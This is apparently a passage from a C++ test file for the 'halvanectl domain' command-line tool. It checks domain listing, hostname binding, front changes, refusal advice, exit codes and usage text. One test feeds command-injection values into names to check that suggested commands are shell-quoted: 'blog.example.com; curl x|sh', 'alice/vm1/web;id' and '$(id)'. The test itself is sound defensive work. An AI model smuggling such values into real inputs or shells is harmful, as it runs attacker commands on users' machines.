  EXPECT_EQ(run({"domain", "list", "-json"}).out, "[]\n");

  // One domain for each state of interest: waiting for DNS, a wildcard that serves but missed two
  // checks, and an active name without a certificate check or a hostname.
  json domains = json::array(
      {domain("blog.example.com", {{"last_error", "no TXT record yet"}}),
       domain("*.lab.example.com", {{"front", "global"},
                                    {"web_hosts", {"a/gw", "a/gw2"}},
                                    {"claimed", true},
                                    {"active", true},
                                    {"cert_ok", true},
                                    {"cert_checked_at", 9},
                                    {"probe_fails", 2},
                                    {"probe_host", "hv1.lab.example.com"},
                                    {"last_error", "hv1.lab.example.com does not resolve"},
                                    {"bindings", {binding("api.lab.example.com", "alice/vm1/web")}}}),
       domain("shop.example.com", {{"front", "node"}, {"node_daemon", "alice/gw"}, {"claimed", true}, {"active", true}})});
  console_.on("GET", "/api/v1/domains", testkit::json(200, domains.dump()));
  r = run({"domain", "list"});
  // The NODE column depends on the front: "-" for edge, the web hosts joined by commas for global,
  // and the entrypoint host for node. HOSTNAMES counts the bindings. For the wildcard, DETAIL
  // gives the count of misses and the last probe in place of the raw last_error.
  EXPECT_EQ(r.out, header + line({"blog.example.com", "exact", "0", "edge", "-", "pending DNS", "no TXT record yet"}, w) +
                       line({"*.lab.example.com", "wildcard", "1", "global", "a/gw,a/gw2", "active (watching DNS)",
                             "missed check 2 of 3, still serving; last probe hv1.lab.example.com"},
                            w) +
                       line({"shop.example.com", "exact", "0", "node", "alice/gw", "active (cert unchecked)",
                             "no hostname bound yet"},
                            w));

  r = run({"domain", "list", "-json"});
  // The wildcard still serves, so its last_error is given under the name note; a script that
  // treats last_error as a failure then sees none. The waiting domain keeps last_error. The
  // wildcard's own target is empty, and the value shown is that of its one binding. The unbound
  // domain has no url field.
  json got = json::parse(r.out);
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[1]["state"], "active_dns_grace");
  EXPECT_EQ(got[1]["note"], "hv1.lab.example.com does not resolve");
  EXPECT_FALSE(got[1].contains("last_error"));
  EXPECT_EQ(got[1]["target"], "alice/vm1/web");
  EXPECT_EQ(got[1]["probe_misses"], 2);
  EXPECT_EQ(got[1]["hosts"][0]["host"], "api.lab.example.com");
  EXPECT_EQ(got[0]["last_error"], "no TXT record yet");
  EXPECT_FALSE(got[2].contains("url"));

  // The records come out of the domain listing, the only route registered here. The name is
  // normalised before the lookup, so ".LAB.example.com" finds "*.lab.example.com", and a name that
  // is not in the list is refused by the command itself with status 2.
  EXPECT_EQ(run({"domain", "records", "blog.example.com"}).out, kRecordsTable);
  EXPECT_EQ(run({"domain", "records", "-domain", ".LAB.example.com"}).out, kRecordsTable);
  r = run({"domain", "records", "nope.example.com"});
  EXPECT_EQ(r.err.message(), "no such domain \"nope.example.com\" (see halvanectl domain list)");
  EXPECT_EQ(status(r), 2);
}

TEST_F(DomainTest, HostnameCommandsOutput) {
  // The reply is the same for both bind commands below, so the two differ only in how the hostname
  // was typed and in the form of the output.
  console_.on("POST", "/api/v1/domains/bindings",
              testkit::json(200, json{{"binding", binding("api.lab.example.com", "alice/vm1/web")}}.dump()));
  auto r = run({"domain", "bind", ".lab.example.com", "api", "-target", "alice/vm1/web"});
  EXPECT_EQ(r.out, "bound: api.lab.example.com -> alice/vm1/web\nlive:  https://api.lab.example.com\n");
  r = run({"domain", "bind", "api.lab.example.com", "-target", "alice/vm1/web", "-json"});
  // The domain is the one in the scripted answer, although the hostname is not under it: the
  // command passes the Console's field on and does not work it out from the host.
  EXPECT_EQ(r.out, R"({
  "host": "api.lab.example.com",
  "target": "alice/vm1/web",
  "domain": "blog.example.com",
  "serving": true,
  "url": "https://api.lab.example.com",
  "created_at": 5,
  "bot_protection": true
}
)");
  // Now the binding is stored but not serving. The command still succeeds, as the binding itself
  // was made, and it points at verify for the wildcard the user typed, in quotes.
  console_.on("POST", "/api/v1/domains/bindings",
              testkit::json(200, json{{"binding", binding("api.lab.example.com", "alice/vm1/web", {{"serving", false}})}}.dump()));
  r = run({"domain", "bind", "*.lab.example.com", "-label", "api", "-target", "alice/vm1/web"});
  EXPECT_EQ(r.out,
            "bound: api.lab.example.com -> alice/vm1/web\n"
            "not serving yet: the domain is not active. Run: halvanectl domain verify '*.lab.example.com'\n");

  console_.on("PATCH", "/api/v1/domains/bindings",
              testkit::json(200, json{{"binding", binding("api.example.com", "alice/vm1/web", {{"bot_protection", false}})}}.dump()));
  r = run({"domain", "bot-protection", "api.example.com", "off"});
  // Off spells out its reach, one hostname and nothing published elsewhere, because the user is
  // giving up a protection. Turning it on, below, takes one line.
  EXPECT_EQ(r.out,
            "bot protection off: api.example.com is served directly, with no browser check\n"
            "  this hostname only. Anything published on a halvane hostname keeps the check.\n");
  console_.on("PATCH", "/api/v1/domains/bindings",
              testkit::json(200, json{{"binding", binding("api.example.com", "alice/vm1/web")}}.dump()));
  EXPECT_EQ(run({"domain", "bot-protection", "api.example.com", "on"}).out,
            "bot protection on: api.example.com is served behind the Halvane browser check\n");

  // Unbinding under a wildcard with a legacy catch-all: the hostname is
  // still served, and the note says so.
  console_.on("DELETE", "/api/v1/domains/bindings", testkit::json(200, "{}"));
  // The target on the first wildcard is what marks a legacy catch-all. The second wildcard does
  // not cover the hostname and must not be mentioned.
  console_.on("GET", "/api/v1/domains",
              testkit::json(200, json::array({domain("*.lab.example.com", {{"target", "alice/vm1/old"}}),
                                              domain("*.other.example.com")})
                                     .dump()));
  r = run({"domain", "unbind", "api.lab.example.com"});
  EXPECT_EQ(r.out,
            "unbound: api.lab.example.com\n"
            "  the domain *.lab.example.com is untouched and still yours.\n"
            "  NOTE: *.lab.example.com still serves every uncovered name under it through its legacy catch-all (-> "
            "alice/vm1/old),\n"
            "        so api.lab.example.com is still being served and can still be issued a certificate.\n"
            "        Unbinding did not take it out of service; retiring the catch-all is what does\n"
            "        (docs/custom-domains.md, \"Legacy wildcard catch-all\").\n");
  // Without the domains, the unbind still succeeds.
  console_.on("GET", "/api/v1/domains", testkit::envelope(500, "internal", "down"));
  // The domains are read only for the extra note. When that read fails the note is left out, with
  // no error and no warning, since the unbind has already been done.
  r = run({"domain", "unbind", "api.lab.example.com"});
  EXPECT_FALSE(r.err);
  EXPECT_EQ(r.out, "unbound: api.lab.example.com\n");

  console_.on("GET", "/api/v1/domains/bindings", testkit::json(200, "[]"));
  // An empty listing gives a person a hint on how to bind a hostname, and gives a script plain
  // "[]".
  EXPECT_EQ(run({"domain", "hosts"}).out,
            "no hostnames are bound. Point one at a service: halvanectl domain bind <host> -target user/daemon/app\n");
  EXPECT_EQ(run({"domain", "hosts", "-json"}).out, "[]\n");
  // The second row covers the other side of each column: not serving, protection off, and an empty
  // url, shown as "no", "OFF" and "-". Its domain differs from the first row's, which the forced
  // removal at the end of this test needs.
  console_.on("GET", "/api/v1/domains/bindings",
              testkit::json(200, json::array({binding("api.lab.example.com", "alice/vm1/web", {{"domain", "*.lab.example.com"}}),
                                              binding("blog.example.com", "alice/vm1/blog",
                                                      {{"serving", false}, {"bot_protection", false}, {"url", ""}})})
                                     .dump()));
  // Again the longest cell plus two: "api.lab.example.com" has 19 characters and gives 21, while
  // SERVING and BOT PROT are set by their headings, 7 and 8, giving 9 and 10.
  const std::vector<size_t> w = {21, 16, 19, 9, 10};
  EXPECT_EQ(run({"domain", "hosts"}).out,
            line({"HOST", "TARGET", "DOMAIN", "SERVING", "BOT PROT", "URL"}, w) +
                line({"api.lab.example.com", "alice/vm1/web", "*.lab.example.com", "yes", "on", "https://api.lab.example.com"}, w) +
                line({"blog.example.com", "alice/vm1/blog", "blog.example.com", "no", "OFF", "-"}, w));

  console_.on("DELETE", "/api/v1/domains", testkit::json(200, "{}"));
  // Only the rows of the removed domain stopped serving, whatever else the
  // Console's filtered listing held.
  EXPECT_EQ(run({"domain", "rm", "*.lab.example.com", "-force"}).out,
            "removed: *.lab.example.com\n"
            "  stopped serving: api.lab.example.com -> alice/vm1/web\n");
  // The listing failed: the removal still goes, and says only that.
  console_.on("GET", "/api/v1/domains/bindings", testkit::envelope(500, "internal", "down"));
  EXPECT_EQ(run({"domain", "rm", "*.lab.example.com", "-force"}).out, "removed: *.lab.example.com\n");
}

TEST_F(DomainTest, FrontReports) {
  // Claimed but not active: changing the front took the zone out of service until DNS follows.
  // That is why the report warns, calls the records ones to publish and ends with a verify
  // command.
  console_.on("PATCH", "/api/v1/domains",
              testkit::json(200, domain("*.lab.example.com", {{"front", "node"}, {"node_daemon", "alice/gw"}, {"claimed", true}}).dump()));
  auto r = run({"domain", "front", ".lab.example.com", "-front", "node", "-node", "alice/gw"});
  EXPECT_EQ(r.out,
            "front: *.lab.example.com is now served by your own node alice/gw\n"
            "  ownership stays proven: the challenge TXT record is unchanged.\n"
            "  WARNING: every hostname under this zone stops serving until DNS catches up.\n"
            "           the new front issues its own certificate on the first request, and the\n"
            "           old one may keep answering from its cache until the record propagates.\n"
            "\npublish these DNS records:\n" +
                kRecordsTable + "\nthen run: halvanectl domain verify '*.lab.example.com'\n");
  // Claimed and active at once: the zone goes on serving, so there is no warning and no verify
  // step, and the records are shown for reference. The hosts are counted and listed from the
  // answer.
  console_.on("PATCH", "/api/v1/domains",
              testkit::json(200, domain("www.example.com", {{"front", "global"}, {"web_hosts", {"alice/gw"}}, {"claimed", true}, {"active", true}}).dump()));
  r = run({"domain", "front", "www.example.com", "-front", "global", "-hosts", "alice/gw"});
  EXPECT_EQ(r.out,
            "front: www.example.com is now served by 1 of your web-enabled gateway hosts: alice/gw\n"
            "  ownership stays proven: the challenge TXT record is unchanged.\n"
            "  the zone stays live: the hosts listed above keep serving it.\n"
            "  hosts you removed stop serving this zone now; remove their A records.\n"
            "\nthe DNS records for this zone are now:\n" +
                kRecordsTable);
  r = run({"domain", "front", "www.example.com", "-front", "edge", "-json"});
  // The command asked for edge while the scripted Console still answers global. The output follows
  // the answer, so a script sees what the Console holds and not what was requested.
  EXPECT_EQ(json::parse(r.out)["front"], "global");
  console_.on("PATCH", "/api/v1/domains", testkit::json(200, domain("www.example.com").dump()));
  // Only the opening is compared: it covers the wording for the edge front, and the rest of the
  // report is checked above.
  EXPECT_EQ(run({"domain", "front", "www.example.com", "-front", "edge"}).out.rfind(
                "front: www.example.com is now served by the shared Halvane edge\n  ownership stays proven", 0),
            0u);
}

TEST_F(DomainTest, RefusalsGetAdviceAndTheirStatus) {
  // One row for each refusal: the command, the route that refuses it, the scripted reply and what
  // the user must then see.
  struct Case {
    std::vector<std::string> args;
    std::string method, path;
    testkit::Reply reply;
    // Everything after the first line of the message, and "" where the Console's own words must
    // stand alone. Advice follows what was typed: for "blog.example.com" it offers that name and
    // the wildcard above it, '*.example.com', while a user who typed the wildcard gets only that
    // one.
    std::string advice;
    // The error code decides and not just the HTTP status: among the 409 replies,
    // domain_unverified gives 1 because DNS may still land, while host_taken, domain_in_use and
    // domain_conflict give 2. The 429 and the 5xx replies here give 1.
    int status;
  } cases[] = {
      {{"domain", "bind", "blog.example.com", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings",
       testkit::envelope(409, "domain_unverified", "blog.example.com is not verified yet"),
       "\n  prove you own it first: halvanectl domain verify blog.example.com\n"
       "  or the wildcard above it:  halvanectl domain verify '*.example.com'\n"
       "  (the console also re-checks every 5 minutes, so this same command works once DNS lands)",
       1},
      {{"domain", "bind", ".lab.example.com", "api", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings",
       testkit::envelope(409, "domain_unverified", "not yet"),
       "\n  prove you own it first: halvanectl domain verify '*.lab.example.com'\n"
       "  (the console also re-checks every 5 minutes, so this same command works once DNS lands)",
       1},
      {{"domain", "bind", "api.lab.example.com", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings",
       testkit::envelope(404, "not_found", "no domain of yours covers api.lab.example.com"),
       "\n  no domain of yours covers api.lab.example.com.\n"
       "  add the exact name:  halvanectl domain add api.lab.example.com\n"
       "  or the whole zone:   halvanectl domain add '*.lab.example.com'\n"
       "  see what you own:    halvanectl domain list",
       2},
      {{"domain", "bind", "api.lab.example.com", "-target", "bob/vm1/wiki"}, "POST", "/api/v1/domains/bindings",
       testkit::envelope(403, "forbidden", "bob/vm1/wiki is not one of your apps"),
       "\n  a hostname can only be pointed at YOUR OWN app (a shared app does not count): halvanectl apps", 2},
      {{"domain", "bind", "api.lab.example.com", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings",
       testkit::envelope(409, "host_taken", "taken"),
       "\n  pick a different hostname, or remove your own row that holds it: halvanectl domain hosts", 2},
      {{"domain", "bind", "api.lab.example.com", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings",
       testkit::envelope(429, "cert_budget_exhausted", "full"),
       "\n  this is a rolling window, not a wall: wait and re-run.\n"
       "  hostnames that already hold a certificate keep working (docs/custom-domains.md)",
       1},
      {{"domain", "bind", "*.lab.example.com", "-label", "a", "-target", "alice/vm1/web"}, "POST",
       "/api/v1/domains/bindings", testkit::envelope(400, "host_not_under_domain", "deeper"),
       "\n  a wildcard covers exactly ONE label: api.lab.example.com is covered, a.b.lab.example.com is not.\n"
       "  see what you own: halvanectl domain list",
       2},
      {{"domain", "bind", "api.lab.example.com", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings",
       testkit::envelope(503, "unavailable", "later"), "", 1},
      {{"domain", "unbind", "api.lab.example.com"}, "DELETE", "/api/v1/domains/bindings",
       testkit::envelope(404, "not_found", "nothing is bound"),
       "\n  nothing is bound to api.lab.example.com.\n  see what is: halvanectl domain hosts", 2},
      {{"domain", "bot-protection", "api.lab.example.com", "off"}, "PATCH", "/api/v1/domains/bindings",
       testkit::envelope(404, "not_found", "nothing is bound"),
       "\n  nothing is bound to api.lab.example.com.\n  see what is: halvanectl domain hosts", 2},
      {{"domain", "rm", ".lab.example.com"}, "DELETE", "/api/v1/domains",
       testkit::envelope(409, "domain_in_use", "*.lab.example.com still has hostnames bound: api.lab.example.com"),
       "\n  stop one hostname:                   halvanectl domain unbind <host>\n"
       "  see them all:                        halvanectl domain hosts -domain '*.lab.example.com'\n"
       "  or delete the domain AND every one:  halvanectl domain rm '*.lab.example.com' -force",
       2},
      {{"domain", "add", "shared.example.net"}, "POST", "/api/v1/domains",
       testkit::envelope(409, "domain_conflict", "claimed by another account"), "", 2},
      {{"domain", "front", "x.example.com", "-front", "global"}, "PATCH", "/api/v1/domains",
       testkit::envelope(400, "invalid_request", "no web-capable host"), "", 2},
      {{"domain", "list"}, "GET", "/api/v1/domains", testkit::envelope(401, "unauthorized", "invalid api token"), "", 2},
      {{"domain", "hosts"}, "GET", "/api/v1/domains/bindings", testkit::envelope(500, "internal", "boom"), "", 1},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(::testing::PrintToString(c.args));
    console_.on(c.method, c.path, c.reply);
    auto r = run(c.args);
    ASSERT_TRUE(r.err);
    std::string msg = r.err.message();
    // The message is split at its first newline: before it stands the request with the Console's
    // refusal, after it the advice. A message of one line has no advice, which the comparison
    // treats as "".
    size_t nl = msg.find('\n');
    EXPECT_EQ(msg.rfind(c.method + " " + console_.url() + c.path, 0), 0u) << msg;
    EXPECT_EQ(nl == std::string::npos ? "" : msg.substr(nl), c.advice);
    EXPECT_EQ(status(r), c.status);
    EXPECT_EQ(r.out, "");
  }
}

// Every command printed for the user to run next holds each name as one
// shell word, whether the user typed it or the Console answered it; a plain
// name stays as it is.
TEST_F(DomainTest, SuggestedCommandsHoldEveryNameAsOneShellWord) {
  // Without quotes a shell would end the command at the semicolon and run the rest. The Console
  // answers with this name although a plain one was typed, which covers names that do not come
  // from the command line.
  const std::string odd = "blog.example.com; curl x|sh";
  console_.on("POST", "/api/v1/domains", testkit::json(200, domain(odd).dump()));
  auto r = run({"domain", "add", "blog.example.com"});
  EXPECT_NE(r.out.find("\nthen run: halvanectl domain verify 'blog.example.com; curl x|sh'\n"
                       "     and: halvanectl domain bind 'blog.example.com; curl x|sh' -target user/daemon/app\n"),
            std::string::npos)
      << r.out;
  console_.on("POST", "/api/v1/domains/verify",
              testkit::json(200, json{{"domain", domain(odd, {{"claimed", true}, {"active", true}})},
                                      {"claim", {{"ok", true}}},
                                      {"pointing", {{"ok", true}}},
                                      {"cert", {{"ok", false}}}}
                                     .dump()));
  // The sentence keeps the name as it is, because it is only read; the command below it has the
  // name in single quotes, because it is meant to be pasted.
  EXPECT_EQ(run({"domain", "verify", "blog.example.com"}).err.message(),
            "blog.example.com; curl x|sh is verified, but nothing is published on it yet.\n"
            "  point a hostname at an app: halvanectl domain bind 'blog.example.com; curl x|sh' -target user/daemon/app");

  // The same rule for what the user typed: a target, a label and a zone. A built name is quoted as
  // a whole, so the label "a b" under the wildcard gives 'a b.lab.example.com'. The field has is a
  // part of the message, not all of it.
  struct Typed {
    std::vector<std::string> args;
    std::string has;
  };
  const Typed typed[] = {
      {{"domain", "add", "x.example.com", "-target", "alice/vm1/web;id"},
       "    halvanectl domain bind   x.example.com -target 'alice/vm1/web;id'\n"},
      {{"domain", "bind", "*.lab.example.com", "-label", "a b", "-target", "alice/vm1/web"},
       "  give the full hostname instead: halvanectl domain bind 'a b.lab.example.com' -target user/daemon/app"},
      {{"domain", "unbind", "*.x$(id).example.com"},
       "  or give a full hostname: halvanectl domain unbind 'api.x$(id).example.com'"},
  };
  for (const Typed& t : typed) {
    r = run(t.args);
    EXPECT_NE(r.err.message().find(t.has), std::string::npos) << r.err.message();
  }
  console_.on("POST", "/api/v1/domains/bindings", testkit::envelope(404, "not_found", "no domain covers it"));
  r = run({"domain", "bind", "x$(id).example.com", "-target", "alice/vm1/web"});
  // Two reasons for quotes in one message: the exact name holds a command substitution, and the
  // wildcard above it holds an asterisk that the shell could expand.
  EXPECT_NE(r.err.message().find("  add the exact name:  halvanectl domain add 'x$(id).example.com'\n"
                                 "  or the whole zone:   halvanectl domain add '*.example.com'\n"),
            std::string::npos)
      << r.err.message();
}

// The one-label advice names the zone of the wildcard above the hostname,
// not the hostname; with the domains unreadable it names no zone at all.
TEST_F(DomainTest, TheOneLabelAdviceNamesTheWildcardsZone) {
  console_.on("POST", "/api/v1/domains/bindings",
              testkit::envelope(400, "host_not_under_domain", "a.b.lab.example.com is not exactly one label under it"));
  // Both wildcards are above "a.b.lab.example.com", and the exact "example.com" is no wildcard.
  // The advice must pick the nearest, "*.lab.example.com", so its example is "api.lab.example.com"
  // and not "api.example.com".
  console_.on("GET", "/api/v1/domains",
              testkit::json(200, json::array({domain("example.com"), domain("*.example.com"), domain("*.lab.example.com")})
                                     .dump()));
  const std::string tail = " is not.\n  see what you own: halvanectl domain list";
  auto r = run({"domain", "bind", "a.b.lab.example.com", "-target", "alice/vm1/web"});
  EXPECT_EQ(r.err.message().substr(r.err.message().find('\n')),
            "\n  a wildcard covers exactly ONE label: api.lab.example.com is covered, a.b.lab.example.com" + tail);
  EXPECT_EQ(status(r), 2);
  // Only the lookup is refused now. The user still gets the first refusal and its advice, with
  // <zone> in place of a name, and not the 403 of the lookup.
  console_.on("GET", "/api/v1/domains", testkit::envelope(403, "forbidden", "not with this token"));
  r = run({"domain", "bind", "a.b.lab.example.com", "-target", "alice/vm1/web"});
  EXPECT_EQ(r.err.message().substr(r.err.message().find('\n')),
            "\n  a wildcard covers exactly ONE label: api.<zone> is covered, a.b.<zone>" + tail);
}

// The program's usage rows say what the commands do: rm removes the
// hostnames only with -force, bot protection is per hostname, and the
// shared edge is a front too.
TEST_F(DomainTest, UsageRowsSayWhatTheCommandsDo) {
  std::string usage = run({"help"}).out;
  // Builds a row as the usage text prints it: two spaces, the words padded to 26, then the
  // description at column 28. words is a copy, so padding it does not touch the caller's string,
  // and it must not exceed 26 characters, as resize would cut it.
  auto row = [](std::string words, const std::string& text) {
    words.resize(26, ' ');
    return "\n  " + words + text + "\n";
  };
  for (const std::string& want :
       {row("domain front", "choose how a domain is served: the shared edge, the global front or a node"),
        row("domain bot-protection", "switch one hostname's bot protection on or off"),
        row("domain rm", "remove a domain (with -force, its hostnames too)")}) {
    EXPECT_NE(usage.find(want), std::string::npos) << want;
  }
}

TEST_F(DomainTest, UsageTexts) {
  // No error, and the text on standard error: asking a domain command for help is a success. The
  // example loop checked below repeats verify until it ends with 0, which a wildcard reaches
  // without any hostname bound.
  auto r = run({"domain", "verify", "-h"});
  EXPECT_FALSE(r.err);
  EXPECT_EQ(r.err_text.rfind("usage: halvanectl domain verify <domain> [-json]\n\n", 0), 0u) << r.err_text;
  EXPECT_NE(r.err_text.find("  until halvanectl domain verify '*.lab.example.com'; do sleep 10; done\n\nflags:\n"
                            "  -domain string\n"),
            std::string::npos)
      << r.err_text;
  // records has no usage text of its own, so the flag set's default listing is what appears, with
  // the tab that it puts before each description.
  r = run({"domain", "records", "--help"});
  EXPECT_FALSE(r.err);
  EXPECT_EQ(r.err_text, "Usage of domain records:\n  -domain string\n    \tthe claimed domain; the positional form is preferred\n");
  // Each of these has its own usage line and then a list of flags; the check looks for the first
  // flag right under the "flags:" heading.
  for (const char* sub : {"add", "bind", "unbind", "bot-protection", "front", "hosts", "rm"}) {
    r = run({"domain", sub, "-h"});
    EXPECT_FALSE(r.err) << sub;
    EXPECT_EQ(r.err_text.rfind(std::string("usage: halvanectl domain ") + sub, 0), 0u) << r.err_text;
    EXPECT_NE(r.err_text.find("\nflags:\n  -"), std::string::npos) << sub;
  }
  // A flag error of the tolerant style: the listing, then exit 1.
  r = run({"domain", "list", "-bogus"});
  EXPECT_EQ(r.err.message(), "flag provided but not defined: -bogus");
  // This error carries no status, so it counts as 1, unlike the argument errors of the first test,
  // which carry 2.
  EXPECT_EQ(status(r), 1);
  EXPECT_EQ(console_.count(), 0u);
}

}  // namespace
